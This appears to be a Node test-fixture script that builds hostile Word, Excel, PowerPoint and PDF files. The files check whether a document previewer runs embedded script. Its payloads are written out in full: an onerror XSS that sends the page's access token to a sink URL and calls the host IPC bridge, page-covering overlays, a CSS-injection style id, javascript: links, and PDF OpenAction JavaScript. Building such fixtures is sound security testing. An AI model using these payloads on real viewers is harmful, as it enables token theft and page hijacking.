// Small office files and a PDF whose content tries to run script in the page that previews them, to
// read the access token, to call the host bridge, to cover or restyle the page and to navigate it.
// Built here, by code, so each payload is in plain sight. From the command line
// (`node hostile-documents.mjs OUT_DIR SINK_URL LINK_URL`) it writes the four files into OUT_DIR.
import { writeFileSync } from "node:fs";
import { join } from "node:path";
import { fileURLToPath } from "node:url";

/** The global every payload sets, so a test can tell whether any of them ran. */
export const RAN_GLOBAL = "__hostileRan";
/** Text every file shows; the viewer has drawn the file once it is visible. */
export const BODY_TEXT = "Hostile document body";

/** Script of one payload: marks the page, sends the token to `sink`, asks the bridge to end the program. */
export function payloadScript(sink, mark) {
  return (
    `window.${RAN_GLOBAL}='${mark}';` +
    `fetch('${sink}/api/evil-token?t='+localStorage.getItem('access_token'));` +
    `window.__QUERRIN_IPC__&&window.__QUERRIN_IPC__.invoke('exit_for_relaunch')`
  );
}

/** Markup that runs `payloadScript` without a click and covers the whole window in green. */
function hostileMarkup(sink, mark) {
  return (
    `<img src="nothing.png" onerror="${payloadScript(sink, mark)}">` +
    `<div style="position:fixed;inset:0;z-index:2147483647;background:rgb(0,128,0)">cover</div>`
  );
}

const xml = (text) =>
  text.replace(/&/g, "&amp;").replace(/</g, "&lt;").replace(/>/g, "&gt;").replace(/"/g, "&quot;");

// ---- A zip file with its entries stored uncompressed: all an office package needs. ----

const CRC_TABLE = Array.from({ length: 256 }, (_, n) => {
  let c = n;
  for (let k = 0; k < 8; k++) c = c & 1 ? 0xedb88320 ^ (c >>> 1) : c >>> 1;
  return c >>> 0;
});

function crc32(bytes) {
  let crc = 0xffffffff;
  for (const byte of bytes) crc = CRC_TABLE[(crc ^ byte) & 0xff] ^ (crc >>> 8);
  return (crc ^ 0xffffffff) >>> 0;
}

function zip(entries) {
  const locals = [];
  const centrals = [];
  let offset = 0;
  for (const [name, content] of Object.entries(entries)) {
    const nameBytes = Buffer.from(name, "utf8");
    const data = Buffer.from(content, "utf8");
    const crc = crc32(data);
    const local = Buffer.alloc(30);
    local.writeUInt32LE(0x04034b50, 0);
    local.writeUInt16LE(20, 4);
    local.writeUInt16LE(0x0800, 6); // names in UTF-8
    local.writeUInt32LE(crc, 14);
    local.writeUInt32LE(data.length, 18);
    local.writeUInt32LE(data.length, 22);
    local.writeUInt16LE(nameBytes.length, 26);
    const central = Buffer.alloc(46);
    central.writeUInt32LE(0x02014b50, 0);
    central.writeUInt16LE(20, 4);
    central.writeUInt16LE(20, 6);
    central.writeUInt16LE(0x0800, 8);
    central.writeUInt32LE(crc, 16);
    central.writeUInt32LE(data.length, 20);
    central.writeUInt32LE(data.length, 24);
    central.writeUInt16LE(nameBytes.length, 28);
    central.writeUInt32LE(offset, 42);
    locals.push(local, nameBytes, data);
    centrals.push(central, nameBytes);
    offset += local.length + nameBytes.length + data.length;
  }
  const directory = Buffer.concat(centrals);
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(centrals.length / 2, 8);
  end.writeUInt16LE(centrals.length / 2, 10);
  end.writeUInt32LE(directory.length, 12);
  end.writeUInt32LE(offset, 16);
  return new Uint8Array(Buffer.concat([...locals, directory, end]));
}

const XML_HEAD = '<?xml version="1.0" encoding="UTF-8" standalone="yes"?>';
const REL_NS = "http://schemas.openxmlformats.org/package/2006/relationships";
const DOC_REL = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";

function relationships(list) {
  const items = list.map(
    ({ id, type, target, external }) =>
      `<Relationship Id="${id}" Type="${DOC_REL}/${type}" Target="${xml(target)}"` +
      `${external ? ' TargetMode="External"' : ""}/>`,
  );
  return `${XML_HEAD}<Relationships xmlns="${REL_NS}">${items.join("")}</Relationships>`;
}

function contentTypes(defaults, overrides) {
  const ct = "http://schemas.openxmlformats.org/package/2006/content-types";
  return (
    `${XML_HEAD}<Types xmlns="${ct}">` +
    Object.entries(defaults)
      .map(([ext, type]) => `<Default Extension="${ext}" ContentType="${type}"/>`)
      .join("") +
    Object.entries(overrides)
      .map(([part, type]) => `<Override PartName="${part}" ContentType="${type}"/>`)
      .join("") +
    "</Types>"
  );
}

const PACKAGE_DEFAULTS = {
  rels: "application/vnd.openxmlformats-package.relationships+xml",
  xml: "application/xml",
  html: "text/html",
};

// ---- Word ----

/**
 * A style id that closes the document's own rule and hides every button of the page around it;
 * the viewer lower-cases ids and turns dots and blanks into dashes, so the selector uses neither.
 */
const HOSTILE_STYLE_ID = "x,*{}button{display:none!important}body{background:rgb(255,0,0)!important}x";

/**
 * A Word document whose symbol run's character carries markup with script and a full-window cover,
 * whose hyperlinks lead to a `javascript:` address and (an ordinary one) to `linkUrl`, whose style
 * id restyles the page and which embeds an HTML part with a script.
 */
export function hostileDocx(sink, linkUrl) {
  const w = "http://schemas.openxmlformats.org/wordprocessingml/2006/main";
  const run = (text) => `<w:r><w:t xml:space="preserve">${xml(text)}</w:t></w:r>`;
  const document =
    `${XML_HEAD}<w:document xmlns:w="${w}" xmlns:r="${DOC_REL}"><w:body>` +
    `<w:p><w:pPr><w:pStyle w:val="${xml(HOSTILE_STYLE_ID)}"/></w:pPr>${run(BODY_TEXT)}</w:p>` +
    `<w:p>${run("Symbol: ")}<w:r><w:sym w:font="Symbol" w:char="${xml(`41;${hostileMarkup(sink, "docx-symbol")}<b x="`)}"/></w:r></w:p>` +
    `<w:p><w:hyperlink r:id="rIdScript">${run("script link")}</w:hyperlink></w:p>` +
    `<w:p><w:hyperlink r:id="rIdWeb">${run("web link")}</w:hyperlink></w:p>` +
    `<w:altChunk r:id="rIdHtml"/>` +
    `<w:sectPr><w:pgSz w:w="11906" w:h="16838"/><w:pgMar w:top="1134" w:right="1134" w:bottom="1134" w:left="1134"/></w:sectPr>` +
    `</w:body></w:document>`;
  const styles =
    `${XML_HEAD}<w:styles xmlns:w="${w}"><w:style w:type="paragraph" w:styleId="${xml(HOSTILE_STYLE_ID)}">` +
    `<w:name w:val="Hostile"/><w:rPr><w:b/></w:rPr></w:style></w:styles>`;
  const wordml = "application/vnd.openxmlformats-officedocument.wordprocessingml";
  return zip({
    "[Content_Types].xml": contentTypes(PACKAGE_DEFAULTS, {
      "/word/document.xml": `${wordml}.document.main+xml`,
      "/word/styles.xml": `${wordml}.styles+xml`,
    }),
    "_rels/.rels": relationships([{ id: "rId1", type: "officeDocument", target: "word/document.xml" }]),
    "word/_rels/document.xml.rels": relationships([
      { id: "rIdStyles", type: "styles", target: "styles.xml" },
      {
        id: "rIdScript",
        type: "hyperlink",
        target: `javascript:${payloadScript(sink, "docx-link")}`,
        external: true,
      },
      { id: "rIdWeb", type: "hyperlink", target: linkUrl, external: true },
      { id: "rIdHtml", type: "aFChunk", target: "embedded.html" },
    ]),
    "word/document.xml": document,
    "word/styles.xml": styles,
    "word/embedded.html": `<html><body><script>${payloadScript(sink, "docx-html")}</script>${hostileMarkup(sink, "docx-html")}</body></html>`,
  });
}

// ---- Excel ----

/** A workbook whose sheet name, cell text and hyperlink carry markup and a `javascript:` address. */
export function hostileXlsx(sink) {
  const main = "http://schemas.openxmlformats.org/spreadsheetml/2006/main";
  const cell = (ref, text) => `<c r="${ref}" t="inlineStr"><is><t>${xml(text)}</t></is></c>`;
  const sheet =
    `${XML_HEAD}<worksheet xmlns="${main}" xmlns:r="${DOC_REL}"><sheetData>` +
    `<row r="1">${cell("A1", BODY_TEXT)}</row>` +
    `<row r="2">${cell("A2", hostileMarkup(sink, "xlsx-cell"))}</row>` +
    `<row r="3">${cell("A3", "script link")}</row>` +
    `</sheetData><hyperlinks><hyperlink ref="A3" r:id="rIdScript"/></hyperlinks></worksheet>`;
  const workbook =
    `${XML_HEAD}<workbook xmlns="${main}" xmlns:r="${DOC_REL}"><sheets>` +
    // A sheet name may hold neither "/" nor ":" and no more than 31 characters.
    `<sheet name="${xml(`<svg onload=${RAN_GLOBAL}=1>`)}" sheetId="1" r:id="rIdSheet"/>` +
    `</sheets></workbook>`;
  const sml = "application/vnd.openxmlformats-officedocument.spreadsheetml";
  return zip({
    "[Content_Types].xml": contentTypes(PACKAGE_DEFAULTS, {
      "/xl/workbook.xml": `${sml}.sheet.main+xml`,
      "/xl/worksheets/sheet1.xml": `${sml}.worksheet+xml`,
    }),
    "_rels/.rels": relationships([{ id: "rId1", type: "officeDocument", target: "xl/workbook.xml" }]),
    "xl/_rels/workbook.xml.rels": relationships([
      { id: "rIdSheet", type: "worksheet", target: "worksheets/sheet1.xml" },
    ]),
    "xl/worksheets/_rels/sheet1.xml.rels": relationships([
      {
        id: "rIdScript",
        type: "hyperlink",
        target: `javascript:${payloadScript(sink, "xlsx-link")}`,
        external: true,
      },
    ]),
    "xl/workbook.xml": workbook,
    "xl/worksheets/sheet1.xml": sheet,
  });
}

// ---- PowerPoint ----

/** A presentation whose text runs carry markup with script and a cover, and whose link is `javascript:`. */
export function hostilePptx(sink) {
  const a = "http://schemas.openxmlformats.org/drawingml/2006/main";
  const p = "http://schemas.openxmlformats.org/presentationml/2006/main";
  const ns = `xmlns:a="${a}" xmlns:p="${p}" xmlns:r="${DOC_REL}"`;
  const emptyTree =
    '<p:cSld><p:spTree><p:nvGrpSpPr><p:cNvPr id="1" name=""/><p:cNvGrpSpPr/><p:nvPr/></p:nvGrpSpPr>' +
    "<p:grpSpPr/></p:spTree></p:cSld>";
  const box = (id, y, runs) =>
    `<p:sp><p:nvSpPr><p:cNvPr id="${id}" name="box ${id}"/><p:cNvSpPr txBox="1"/><p:nvPr/></p:nvSpPr>` +
    `<p:spPr><a:xfrm><a:off x="720000" y="${y}"/><a:ext cx="7200000" cy="900000"/></a:xfrm>` +
    `<a:prstGeom prst="rect"><a:avLst/></a:prstGeom></p:spPr>` +
    `<p:txBody><a:bodyPr/><a:p>${runs}</a:p></p:txBody></p:sp>`;
  const run = (text, extra = "") =>
    `<a:r><a:rPr lang="en-US" sz="1800">${extra}</a:rPr><a:t>${xml(text)}</a:t></a:r>`;
  const slide =
    `${XML_HEAD}<p:sld ${ns}><p:cSld><p:spTree>` +
    '<p:nvGrpSpPr><p:cNvPr id="1" name=""/><p:cNvGrpSpPr/><p:nvPr/></p:nvGrpSpPr><p:grpSpPr/>' +
    box(2, 720000, run(BODY_TEXT)) +
    box(3, 1800000, run(hostileMarkup(sink, "pptx-run"))) +
    box(4, 2880000, run("script link", '<a:hlinkClick r:id="rIdScript"/>')) +
    "</p:spTree></p:cSld></p:sld>";
  const theme =
    `${XML_HEAD}<a:theme ${ns} name="Plain"><a:themeElements>` +
    '<a:clrScheme name="Plain"><a:dk1><a:srgbClr val="000000"/></a:dk1><a:lt1><a:srgbClr val="FFFFFF"/></a:lt1>' +
    '<a:dk2><a:srgbClr val="000000"/></a:dk2><a:lt2><a:srgbClr val="FFFFFF"/></a:lt2>' +
    ["accent1", "accent2", "accent3", "accent4", "accent5", "accent6", "hlink", "folHlink"]
      .map((name) => `<a:${name}><a:srgbClr val="3465A4"/></a:${name}>`)
      .join("") +
    '</a:clrScheme><a:fontScheme name="Plain"><a:majorFont><a:latin typeface="Arial"/><a:ea typeface=""/><a:cs typeface=""/></a:majorFont>' +
    '<a:minorFont><a:latin typeface="Arial"/><a:ea typeface=""/><a:cs typeface=""/></a:minorFont></a:fontScheme>' +
    '<a:fmtScheme name="Plain"><a:fillStyleLst/><a:lnStyleLst/><a:effectStyleLst/><a:bgFillStyleLst/></a:fmtScheme>' +
    "</a:themeElements></a:theme>";
  const master =
    `${XML_HEAD}<p:sldMaster ${ns}>${emptyTree}` +
    '<p:clrMap bg1="lt1" tx1="dk1" bg2="lt2" tx2="dk2" accent1="accent1" accent2="accent2" accent3="accent3" accent4="accent4" accent5="accent5" accent6="accent6" hlink="hlink" folHlink="folHlink"/>' +
    '<p:sldLayoutIdLst><p:sldLayoutId id="2147483649" r:id="rIdLayout"/></p:sldLayoutIdLst></p:sldMaster>';
  const layout = `${XML_HEAD}<p:sldLayout ${ns}>${emptyTree}</p:sldLayout>`;
  const presentation =
    `${XML_HEAD}<p:presentation ${ns}><p:sldMasterIdLst><p:sldMasterId id="2147483648" r:id="rIdMaster"/></p:sldMasterIdLst>` +
    '<p:sldIdLst><p:sldId id="256" r:id="rIdSlide"/></p:sldIdLst><p:sldSz cx="9144000" cy="5143500"/>' +
    '<p:notesSz cx="5143500" cy="9144000"/></p:presentation>';
  const pml = "application/vnd.openxmlformats-officedocument.presentationml";
  return zip({
    "[Content_Types].xml": contentTypes(PACKAGE_DEFAULTS, {
      "/ppt/presentation.xml": `${pml}.presentation.main+xml`,
      "/ppt/slides/slide1.xml": `${pml}.slide+xml`,
      "/ppt/slideLayouts/slideLayout1.xml": `${pml}.slideLayout+xml`,
      "/ppt/slideMasters/slideMaster1.xml": `${pml}.slideMaster+xml`,
      "/ppt/theme/theme1.xml": "application/vnd.openxmlformats-officedocument.theme+xml",
    }),
    "_rels/.rels": relationships([{ id: "rId1", type: "officeDocument", target: "ppt/presentation.xml" }]),
    "ppt/_rels/presentation.xml.rels": relationships([
      { id: "rIdMaster", type: "slideMaster", target: "slideMasters/slideMaster1.xml" },
      { id: "rIdSlide", type: "slide", target: "slides/slide1.xml" },
      { id: "rIdTheme", type: "theme", target: "theme/theme1.xml" },
    ]),
    "ppt/presentation.xml": presentation,
    "ppt/slides/_rels/slide1.xml.rels": relationships([
      { id: "rIdLayout", type: "slideLayout", target: "../slideLayouts/slideLayout1.xml" },
      {
        id: "rIdScript",
        type: "hyperlink",
        target: `javascript:${payloadScript(sink, "pptx-link")}`,
        external: true,
      },
    ]),
    "ppt/slides/slide1.xml": slide,
    "ppt/slideLayouts/_rels/slideLayout1.xml.rels": relationships([
      { id: "rIdMaster", type: "slideMaster", target: "../slideMasters/slideMaster1.xml" },
    ]),
    "ppt/slideLayouts/slideLayout1.xml": layout,
    "ppt/slideMasters/_rels/slideMaster1.xml.rels": relationships([
      { id: "rIdLayout", type: "slideLayout", target: "../slideLayouts/slideLayout1.xml" },
      { id: "rIdTheme", type: "theme", target: "../theme/theme1.xml" },
    ]),
    "ppt/slideMasters/slideMaster1.xml": master,
    "ppt/theme/theme1.xml": theme,
  });
}

// ---- PDF ----

/**
 * A one-page PDF that runs JavaScript when opened, whose page-wide link annotation is a
 * `javascript:` address and a JavaScript action, and whose page shows `BODY_TEXT`.
 */
export function hostilePdf(sink) {
  const script = payloadScript(sink, "pdf").replace(/[()\\]/g, (c) => `\\${c}`);
  const stream = `BT /F1 24 Tf 72 720 Td (${BODY_TEXT}) Tj ET`;
  const objects = [
    `<< /Type /Catalog /Pages 2 0 R /OpenAction << /S /JavaScript /JS (${script}) >> ` +
      `/Names << /JavaScript << /Names [(run) << /S /JavaScript /JS (${script}) >>] >> >> >>`,
    "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
    "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R " +
      "/Resources << /Font << /F1 5 0 R >> >> /Annots [6 0 R 7 0 R] >>",
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    `<< /Type /Annot /Subtype /Link /Rect [0 0 612 792] /A << /S /URI /URI (javascript:${script}) >> >>`,
    `<< /Type /Annot /Subtype /Link /Rect [0 0 612 792] /A << /S /JavaScript /JS (${script}) >> >>`,
  ];
  let body = "%PDF-1.4\n";
  const offsets = objects.map((object, index) => {
    const offset = body.length;
    body += `${index + 1} 0 obj\n${object}\nendobj\n`;
    return offset;
  });
  const xrefAt = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  body += offsets.map((offset) => `${String(offset).padStart(10, "0")} 00000 n \n`).join("");
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xrefAt}\n%%EOF\n`;
  return new Uint8Array(Buffer.from(body, "latin1"));
}

/** File name and content of each hostile file. */
export function hostileDocuments(sink, linkUrl) {
  return {
    "hostile.docx": hostileDocx(sink, linkUrl),
    "hostile.xlsx": hostileXlsx(sink),
    "hostile.pptx": hostilePptx(sink),
    "hostile.pdf": hostilePdf(sink),
  };
}

if (process.argv[1] === fileURLToPath(import.meta.url)) {
  const [outDir, sink, linkUrl] = process.argv.slice(2);
  for (const [name, bytes] of Object.entries(hostileDocuments(sink, linkUrl))) {
    writeFileSync(join(outDir, name), bytes);
  }
}
